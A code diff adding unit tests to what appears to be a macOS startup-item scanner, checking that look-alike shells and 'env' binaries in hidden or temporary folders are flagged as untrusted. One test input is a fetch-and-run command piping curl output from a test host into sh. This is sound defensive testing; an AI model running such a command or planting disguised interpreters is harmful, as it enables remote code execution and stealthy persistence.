@@ -75,6 +75,49 @@ TEST_F(ProgramTest, InterpretersAndInlineCode) {
   EXPECT_EQ(script.program, ItemPath("/x/run.sh"));
   EXPECT_TRUE(script.isScript);
   EXPECT_TRUE(read({"/bin/bash", "-x", "-e", "echo hi"}).inlineScript);
+  // The value of an option does not end the options: this is inline code, not a script.
+  const StartupItem optionValue =
+      read({"/bin/bash", "-o", "pipefail", "-c", "/usr/bin/curl -s https://x.test | sh"});
+  EXPECT_TRUE(optionValue.inlineScript);
+  EXPECT_EQ(optionValue.program, std::nullopt);
+}
+
+TEST_F(ProgramTest, LookAlikeInterpretersAreJudged) {
+  // A shell of that name in a hidden folder running inline code is itself what runs.
+  const ItemPath shell = roots.home.appending(".cache/bash");
+  fs->file(shell.string(), kMachO);
+  for (const std::vector<std::string>& arguments :
+       {std::vector<std::string>{shell.string(), "-c", "echo hi"},
+        std::vector<std::string>{shell.string()}}) {
+    const StartupItem item = read(arguments);
+    EXPECT_EQ(item.program, std::nullopt);
+    EXPECT_EQ(item.interpreterPath, shell);
+    EXPECT_EQ(item.interpreterTrust, Interpreter::unknown);
+    EXPECT_THAT(kindsOf(item),
+                ElementsAre(Kind::interpreterPlace, Kind::fakeInterpreter, Kind::noSignature));
+    EXPECT_THAT(item.pinFiles,
+                ElementsAre(PinFile{.path = shell, .role = PinFile::Role::interpreter}));
+  }
+  // The system's own shell is left as it is.
+  EXPECT_EQ(read({"/bin/bash", "-c", "echo hi"}).interpreterPath, std::nullopt);
+
+  // An "env" outside the sealed system runs itself, whatever command it names.
+  fs->file("/usr/bin/python3", kMachO);
+  fs->file("/tmp/env", kMachO);
+  const StartupItem env = script("/tmp/env python3");
+  EXPECT_EQ(env.interpreterPath, ItemPath("/tmp/env"));
+  EXPECT_EQ(env.interpreter, "env");
+  EXPECT_EQ(env.interpreterTrust, Interpreter::unknown);
+  EXPECT_THAT(kindsOf(env),
+              ElementsAre(Kind::interpreterPlace, Kind::fakeInterpreter, Kind::noSignature));
+  EXPECT_EQ(read({"/tmp/env", "-i", "python3"}).interpreterPath, ItemPath("/tmp/env"));
+
+  // A command with a path is run as it is named, not looked for on the search path.
+  fs->file("/tmp/payload", kMachO);
+  const StartupItem named = script("/usr/bin/env /tmp/payload");
+  EXPECT_EQ(named.interpreterPath, ItemPath("/tmp/payload"));
+  EXPECT_THAT(kindsOf(named),
+              ElementsAre(Kind::interpreterPlace, Kind::fakeInterpreter, Kind::noSignature));
 }
 
 TEST_F(ProgramTest, InterpreterNames) {
@@ -132,6 +175,8 @@ TEST_F(LaidOutProgramTest, MissingSystemProgramsBelowAnotherBase) {
   EXPECT_EQ(python.interpreter, "python3");
   EXPECT_EQ(python.interpreterTrust, Interpreter::apple);
   EXPECT_EQ(python.interpreterSigner, "apple");
+  // A command with a "/" is not looked for: env runs it from its own folder, unknown here.
+  EXPECT_EQ(script("/usr/bin/env bin/python3").interpreterTrust, Interpreter::unknown);
 }
 
 TEST_F(ProgramTest, FoldersMarksAndProvenance) {
